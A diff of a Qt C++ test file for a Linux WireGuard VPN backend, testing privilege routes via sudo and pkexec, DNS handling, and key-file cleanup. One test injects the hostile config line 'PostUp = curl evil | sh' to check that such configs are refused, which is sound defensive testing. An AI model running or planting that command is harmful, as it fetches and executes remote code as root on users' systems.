@@ -28,6 +28,9 @@ const QString Config = u"[Interface]\n"
                        "Endpoint = 10.99.0.1:51820\n"_s;
 
 const QString ListWireGuard = u"ip -br link show type wireguard"_s;
+// The privilege tools are run by absolute path.
+const QString Sudo = u"/usr/bin/sudo"_s;
+const QString Pkexec = u"/usr/bin/pkexec"_s;
 
 QList<WireGuardStage> stagesOf(const QSignalSpy &spy)
 {
@@ -38,14 +41,16 @@ QList<WireGuardStage> stagesOf(const QSignalSpy &spy)
 }
 
 /// Runs `task` and answers the message of the `ProcessError` it throws (empty when it does not throw
-/// one).
-QString processErrorOf(QCoro::Task<> task, int *exitStatus = nullptr)
+/// one); `refused` tells whether it was a refused authorisation.
+QString processErrorOf(QCoro::Task<> task, int *exitStatus = nullptr, bool *refused = nullptr)
 {
     try {
         waitForTask(std::move(task));
     } catch (const ProcessError &e) {
         if (exitStatus)
             *exitStatus = e.exitStatus();
+        if (refused)
+            *refused = dynamic_cast<const TunnelAuthorisationRefused *>(&e) != nullptr;
         return e.message();
     }
     return {};
@@ -72,7 +77,23 @@ class TestWireGuardLinux : public QObject
         paths.configDirectory = m_dir->filePath(u"etc"_s);
         paths.runtimeRoot = m_dir->filePath(u"run"_s);
         paths.userspaceSocketDirectory = socketDir();
+        paths.programPath = programDir();
         m_backend = std::make_unique<WireGuardLinux>(m_runner, paths);
+    }
+    QString programDir() const { return m_dir->filePath(u"bin"_s); }
+    /// Puts an executable `name` among the system's programs.
+    void installProgram(const QString &name)
+    {
+        QFile program(programDir() + u'/' + name);
+        QVERIFY(program.open(QIODevice::WriteOnly));
+        QVERIFY(program.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
+    }
+    /// Rows for a test that runs on the sudo route and on the helper route.
+    static void bothRoutes()
+    {
+        QTest::addColumn<bool>("helper");
+        QTest::newRow("sudo route") << false;
+        QTest::newRow("helper route") << true;
     }
     void installHelper()
     {
@@ -88,6 +109,7 @@ private Q_SLOTS:
         m_dir = std::make_unique<QTemporaryDir>();
         QVERIFY(QDir(m_dir->path()).mkpath(u"run/1000"_s));
         QVERIFY(QDir(m_dir->path()).mkpath(u"wireguard"_s));
+        QVERIFY(QDir(m_dir->path()).mkpath(u"bin"_s));
         m_runner = std::make_shared<ScriptedProcessRunner>();
         m_runner->script(u"id -u"_s, 0, "1000\n");
         makeBackend();
@@ -170,19 +192,50 @@ private Q_SLOTS:
         QCOMPARE(m_backend->interfaceName(), u"my_work_tunnel"_s);
         QVERIFY(m_backend->configPath().endsWith(u"/etc/my_work_tunnel.conf"_s));
         waitForTask(m_backend->startVpn(u"10.99.0.1:51820"_s, Config, {}));
-        QVERIFY(m_runner->lines().contains(u"sudo -n wg-quick up my_work_tunnel"_s));
+        QVERIFY(m_runner->lines().contains(Sudo + u" -n wg-quick up my_work_tunnel"_s));
     }
 
-    void startWhenAlreadyUpWritesNothing()
+    // A link is kept only when this backend brought it up from the same configuration; a link from an
+    // earlier run, or of another location, is replaced: the sudo route takes it down first, the helper
+    // does that itself within its one "up".
+    void existingLinkIsKeptOnlyWithTheSameConfig_data() { bothRoutes(); }
+    void existingLinkIsKeptOnlyWithTheSameConfig()
     {
-        installHelper();
-        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
+        QFETCH(bool, helper);
+        if (helper)
+            installHelper();
+        const QString down = Sudo + u" -n wg-quick down quorvel"_s;
+        const QString up = helper ? Pkexec + u' ' + helperPath() + u" up"_s : Sudo + u" -n wg-quick up quorvel"_s;
+        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n"); // left up by an earlier run
         waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(m_backend->stage(), WireGuardStage::connected);
+
         QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
         waitForTask(m_backend->startVpn({}, Config, {}));
+        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::preparing, WireGuardStage::connecting,
+                                                       WireGuardStage::connected}));
+        QCOMPARE(m_runner->lines().filter(up).size(), 1);
+        const QStringList lines = m_runner->lines();
+        if (helper) {
+            QVERIFY(!lines.contains(down));
+        } else {
+            const auto install = std::find_if(lines.begin(), lines.end(),
+                                              [](const QString &line) { return line.startsWith(Sudo + u" -n install"_s); });
+            QVERIFY(lines.indexOf(down) >= 0 && lines.indexOf(down) < install - lines.begin());
+        }
+
+        // The same configuration again: the link is the one asked for.
+        const qsizetype before = m_runner->lines().size();
+        spy.clear();
+        waitForTask(m_backend->startVpn({}, Config, {}));
         QCOMPARE(stagesOf(spy), QList<WireGuardStage>{WireGuardStage::connected});
-        QCOMPARE(m_runner->lines(), QStringList(2, ListWireGuard));
+        QCOMPARE(m_runner->lines().mid(before), QStringList{ListWireGuard});
         QVERIFY(!QFile::exists(stagedPath()));
+
+        // Another location's configuration replaces it.
+        waitForTask(m_backend->startVpn({}, QString(Config).replace(u"10.66.0.2/32"_s, u"10.66.0.3/32"_s), {}));
+        QCOMPARE(m_runner->lines().filter(up).size(), 2);
+        QCOMPARE(m_runner->lines().filter(down).size(), helper ? 0 : 2);
     }
 
     void sudoRouteBringsTheTunnelUp()
@@ -193,14 +246,14 @@ private Q_SLOTS:
         QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::preparing, WireGuardStage::connecting,
                                                        WireGuardStage::connected}));
         const auto &calls = m_runner->calls();
-        const auto install = std::find_if(calls.begin(), calls.end(), [](const auto &c) { return c.program == u"sudo"_s; });
+        const auto install = std::find_if(calls.begin(), calls.end(), [](const auto &c) { return c.program == Sudo; });
         QVERIFY(install != calls.end());
         QCOMPARE(install->arguments, (QStringList{u"-n"_s, u"install"_s, u"-m"_s, u"600"_s, u"/dev/stdin"_s,
                                                   m_dir->filePath(u"etc/quorvel.conf"_s)}));
         QCOMPARE(install->input, Config.toUtf8());
-        QCOMPARE(calls.last().line(), u"sudo -n wg-quick up quorvel"_s);
+        QCOMPARE(calls.last().line(), Sudo + u" -n wg-quick up quorvel"_s);
         QVERIFY(m_backend->installed());
-        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
     }
 
     void sudoInstallFailures_data()
@@ -226,14 +279,14 @@ private Q_SLOTS:
         QFETCH(QString, message);
         if (message == u"CONFIG"_s)
             message = u"Could not write "_s + m_dir->filePath(u"etc/quorvel.conf"_s);
-        m_runner->script(u"sudo -n install"_s, 1, {}, standardError);
+        m_runner->script(Sudo + u" -n install"_s, 1, {}, standardError);
         waitForTask(m_backend->initialize(u"quorvel"_s));
         int status = 0;
         QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {}), &status), message);
         QCOMPARE(status, 1);
         QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
         QVERIFY(!m_backend->installed());
-        QVERIFY(m_runner->linesStartingWith(u"sudo -n wg-quick"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"wg-quick"_s).isEmpty());
         // The stage stays until the next stop or refresh.
         waitForTask(m_backend->refreshStage());
         QCOMPARE(m_backend->stage(), WireGuardStage::noConnection);
@@ -245,6 +298,7 @@ private Q_SLOTS:
         QTest::addColumn<QByteArray>("standardError");
         QTest::addColumn<QString>("message");
         QTest::newRow("success") << 0 << QByteArray() << QString();
+        // polkit's refusal is a refused authorisation, told apart from every other failure.
         QTest::newRow("declined") << 126 << QByteArray("Error executing command as another user: Not authorized\n")
                                   << u"Authorisation was declined."_s;
         QTest::newRow("no dialog") << 127 << QByteArray() << u"Could not start the authorisation dialog. Is polkit running?"_s;
@@ -259,7 +313,7 @@ private Q_SLOTS:
         QFETCH(QString, message);
         installHelper();
         bool stagedSeen = false;
-        m_runner->script(u"pkexec"_s, [&](const ScriptedProcessRunner::Call &call) {
+        m_runner->script(Pkexec, [&](const ScriptedProcessRunner::Call &call) {
             QFile staged(stagedPath());
             struct stat info {};
             stagedSeen = staged.open(QIODevice::ReadOnly) && staged.readAll() == Config.toUtf8()
@@ -269,11 +323,13 @@ private Q_SLOTS:
         });
         waitForTask(m_backend->initialize(u"quorvel"_s));
         QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
-        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), message);
+        bool refused = false;
+        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {}), nullptr, &refused), message);
+        QCOMPARE(refused, status == 126);
         QVERIFY(stagedSeen);
         QVERIFY(!QFile::exists(stagedPath()));
         QVERIFY(m_runner->lines().contains(u"chmod 600 "_s + stagedPath()));
-        QVERIFY(m_runner->linesStartingWith(u"sudo"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"sudo"_s).isEmpty());
         QCOMPARE(m_backend->stage(), status == 0 ? WireGuardStage::connected : WireGuardStage::connecting);
         QCOMPARE(stagesOf(spy).first(), WireGuardStage::preparing);
     }
@@ -281,7 +337,7 @@ private Q_SLOTS:
     void helperThatCannotStartStillClearsTheStagedFile()
     {
         installHelper();
-        m_runner->script(u"pkexec"_s, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
+        m_runner->script(Pkexec, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
             throw ProcessError(call.program, call.arguments, u"Could not start pkexec"_s, -1);
         });
         waitForTask(m_backend->initialize(u"quorvel"_s));
@@ -295,16 +351,11 @@ private Q_SLOTS:
         m_runner->rescript(u"id -u"_s, 1);
         waitForTask(m_backend->initialize(u"quorvel"_s));
         QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), u"Could not determine the user id"_s);
-        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
     }
 
     // A configuration that would make root run commands never reaches either route.
-    void refusedConfigIsNotWritten_data()
-    {
-        QTest::addColumn<bool>("helper");
-        QTest::newRow("sudo route") << false;
-        QTest::newRow("helper route") << true;
-    }
+    void refusedConfigIsNotWritten_data() { bothRoutes(); }
     void refusedConfigIsNotWritten()
     {
         QFETCH(bool, helper);
@@ -313,39 +364,104 @@ private Q_SLOTS:
         waitForTask(m_backend->initialize(u"quorvel"_s));
         const QString hostile = QString(Config).replace(u"[Peer]"_s, u"PostUp = curl evil | sh\n[Peer]"_s);
         QVERIFY_THROWS_EXCEPTION(WireGuardError, waitForTask(m_backend->startVpn({}, hostile, {})));
-        QVERIFY(m_runner->linesStartingWith(u"sudo"_s).isEmpty());
-        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"sudo"_s).isEmpty());
+        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
         QVERIFY(!QFile::exists(stagedPath()));
         QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
     }
 
-    void stopAfterStartReportsDisconnected()
+    // The installed configuration holds the private key: once the link is gone it is removed, or, where
+    // the sudoers rule predates the removal, at least emptied.
+    // wg-quick applies DNS through resolvconf. Where only systemd-resolved's resolvectl is there (stock
+    // desktops), the helper applies it itself; the sudo route cannot, and says why up front.
+    void dnsNeedsAWayToApplyIt_data()
     {
+        QTest::addColumn<bool>("helper");
+        QTest::addColumn<QString>("tool");
+        QTest::addColumn<bool>("accepted");
+        QTest::newRow("helper, resolvectl") << true << u"resolvectl"_s << true;
+        QTest::newRow("helper, resolvconf") << true << u"resolvconf"_s << true;
+        QTest::newRow("helper, neither") << true << QString() << false;
+        QTest::newRow("sudo, resolvconf") << false << u"resolvconf"_s << true;
+        QTest::newRow("sudo, resolvectl only") << false << u"resolvectl"_s << false;
+    }
+    void dnsNeedsAWayToApplyIt()
+    {
+        QFETCH(bool, helper);
+        QFETCH(QString, tool);
+        QFETCH(bool, accepted);
+        if (helper)
+            installHelper();
+        if (!tool.isEmpty())
+            installProgram(tool);
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        const QString withDns = QString(Config).replace(u"[Peer]"_s, u"DNS = 10.66.0.1, corp.example\n\n[Peer]"_s);
+        QString refusal;
+        try {
+            waitForTask(m_backend->startVpn({}, withDns, {}));
+        } catch (const WireGuardError &e) {
+            refusal = QString::fromUtf8(e.what());
+        }
+        QCOMPARE(refusal.isEmpty(), accepted);
+        // Brought up (through the helper or wg-quick) exactly when accepted.
+        QCOMPARE(!m_runner->lines().filter(QRegularExpression(u" up( quorvel)?$"_s)).isEmpty(), accepted);
+        if (!accepted)
+            QVERIFY2(refusal.contains(u"no resolvconf"_s), qPrintable(refusal));
+    }
+
+    void stopAfterStartRemovesTheConfig_data()
+    {
+        QTest::addColumn<bool>("removeAllowed");
+        QTest::newRow("removed") << true;
+        QTest::newRow("emptied") << false;
+    }
+    void stopAfterStartRemovesTheConfig()
+    {
+        QFETCH(bool, removeAllowed);
+        const QString config = m_dir->filePath(u"etc/quorvel.conf"_s);
+        const QString remove = Sudo + u" -n rm -f "_s + config;
+        if (!removeAllowed)
+            m_runner->script(remove, 1, {}, "sudo: a password is required\n");
         waitForTask(m_backend->initialize(u"quorvel"_s));
         waitForTask(m_backend->startVpn({}, Config, {}));
         QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        const qsizetype before = m_runner->calls().size();
+        if (!removeAllowed)
+            QTest::ignoreMessage(QtWarningMsg, QRegularExpression(u"^VPN: could not remove .* \\(emptied it instead\\)"_s));
         waitForTask(m_backend->stopVpn());
-        QCOMPARE(m_runner->lines().filter(u"wg-quick down"_s), QStringList{u"sudo -n wg-quick down quorvel"_s});
         QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::disconnected}));
+        const QList<ScriptedProcessRunner::Call> calls = m_runner->calls().mid(before);
+        QStringList lines;
+        for (const auto &call : calls)
+            lines.append(call.line());
+        QStringList expected{Sudo + u" -n wg-quick down quorvel"_s, ListWireGuard, remove};
+        if (!removeAllowed)
+            expected.append(Sudo + u" -n install -m 600 /dev/stdin "_s + config);
+        QCOMPARE(lines, expected);
+        QVERIFY(calls.last().input.isEmpty());
     }
 
     void failedStopStillRefreshes()
     {
-        m_runner->script(u"sudo -n wg-quick down"_s, 1, {}, "wg-quick: `quorvel' is not a WireGuard interface\n");
+        m_runner->script(Sudo + u" -n wg-quick down"_s, 1, {}, "wg-quick: `quorvel' is not a WireGuard interface\n");
         waitForTask(m_backend->initialize(u"quorvel"_s));
         QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
         QCOMPARE(processErrorOf(m_backend->stopVpn()), u"wg-quick: `quorvel' is not a WireGuard interface"_s);
         QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::noConnection}));
+        // No link, so no key left behind either.
+        QVERIFY(m_runner->lines().contains(Sudo + u" -n rm -f "_s + m_dir->filePath(u"etc/quorvel.conf"_s)));
     }
 
     void declinedStopLeavesTheTunnelUp()
     {
         installHelper();
         m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
-        m_runner->script(u"pkexec"_s, 126);
+        m_runner->script(Pkexec, 126);
         waitForTask(m_backend->initialize(u"quorvel"_s));
-        QCOMPARE(processErrorOf(m_backend->stopVpn()), u"Authorisation was declined."_s);
-        QCOMPARE(m_runner->linesStartingWith(u"pkexec"_s), QStringList{u"pkexec "_s + helperPath() + u" down"_s});
+        bool refused = false;
+        QCOMPARE(processErrorOf(m_backend->stopVpn(), nullptr, &refused), u"Authorisation was declined."_s);
+        QVERIFY(refused);
+        QCOMPARE(m_runner->lines().filter(u"pkexec"_s), QStringList{Pkexec + u' ' + helperPath() + u" down"_s});
         QCOMPARE(m_backend->stage(), WireGuardStage::connected);
     }
 
@@ -387,10 +503,19 @@ private Q_SLOTS:
         QCOMPARE(spy.count(), 4);
         QCOMPARE(spy.at(1).at(0).value<VpnStage>(), VpnStage::preparing);
 
-        // A failed stop is logged, never raised.
-        m_runner->script(u"sudo -n wg-quick down"_s, 1, {}, "not up\n");
-        waitForTask(engine.disconnect());
+        // A failed stop is logged, never raised; its outcome says whether the link is gone.
+        m_runner->script(Sudo + u" -n wg-quick down"_s, 1, {}, "not up\n");
+        QTest::ignoreMessage(QtWarningMsg, "VPN: stop failed (tunnel probably already down) not up");
+        const TunnelStopOutcome gone = waitForTask(engine.disconnect());
         QCOMPARE(engine.stage(), VpnStage::disconnected);
+        QVERIFY(gone.linkGone && !gone.denied);
+        QCOMPARE(gone.error, u"not up"_s);
+
+        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
+        QTest::ignoreMessage(QtWarningMsg, "VPN: stop failed, the tunnel is still up not up");
+        const TunnelStopOutcome stays = waitForTask(engine.disconnect());
+        QCOMPARE(engine.stage(), VpnStage::connected);
+        QVERIFY(!stays.linkGone);
     }
 };
 
